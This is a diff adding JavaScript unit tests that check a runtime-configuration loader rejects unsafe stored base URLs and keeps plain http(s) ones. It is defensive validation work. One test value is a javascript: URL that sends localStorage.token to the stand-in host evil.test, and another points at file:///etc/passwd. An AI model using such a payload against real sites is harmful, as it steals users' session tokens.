@@ -44,6 +44,28 @@ describe('runtime configuration', () => {
     expect(fake.store.get(STORAGE_KEYS.apiBaseUrl)).toBe('https://api.example.test///')
   })
 
+  it.each([
+    ['a script address', 'javascript:fetch("//evil.test?t="+localStorage.token)'],
+    ['a data address', 'data:text/html,hi'],
+    ['a file address', 'file:///etc/passwd'],
+    ['a host without scheme', 'evil.test'],
+    ['a protocol-relative address', '//evil.test'],
+    ['an address with a user part', 'https://api.example.test@evil.test'],
+  ])('reads %s as the API and asset base URL as the defaults', (_case, stored) => {
+    fake.store.set(STORAGE_KEYS.apiBaseUrl, stored)
+    fake.store.set(STORAGE_KEYS.assetBaseUrl, stored)
+    expect(getRuntimeConfig()).toMatchObject({ baseUrl: DEFAULT_API_BASE_URL, assetBaseUrl: DEFAULT_ASSET_BASE_URL })
+    saveRuntimeConfig({ baseUrl: stored, assetBaseUrl: stored })
+    expect(fake.store.get(STORAGE_KEYS.apiBaseUrl)).toBe(DEFAULT_API_BASE_URL)
+    expect(fake.store.get(STORAGE_KEYS.assetBaseUrl)).toBe(DEFAULT_ASSET_BASE_URL)
+  })
+
+  it.each(['http://192.168.1.20:8080', 'https://api.example.test/gateway'])('keeps the http(s) base URL %s', (stored) => {
+    fake.store.set(STORAGE_KEYS.apiBaseUrl, stored)
+    fake.store.set(STORAGE_KEYS.assetBaseUrl, stored)
+    expect(getRuntimeConfig()).toMatchObject({ baseUrl: stored, assetBaseUrl: stored })
+  })
+
   it('reads a base URL that is not a text as absent', () => {
     fake.store.set(STORAGE_KEYS.apiBaseUrl, 42)
     expect(getRuntimeConfig().baseUrl).toBe(DEFAULT_API_BASE_URL)
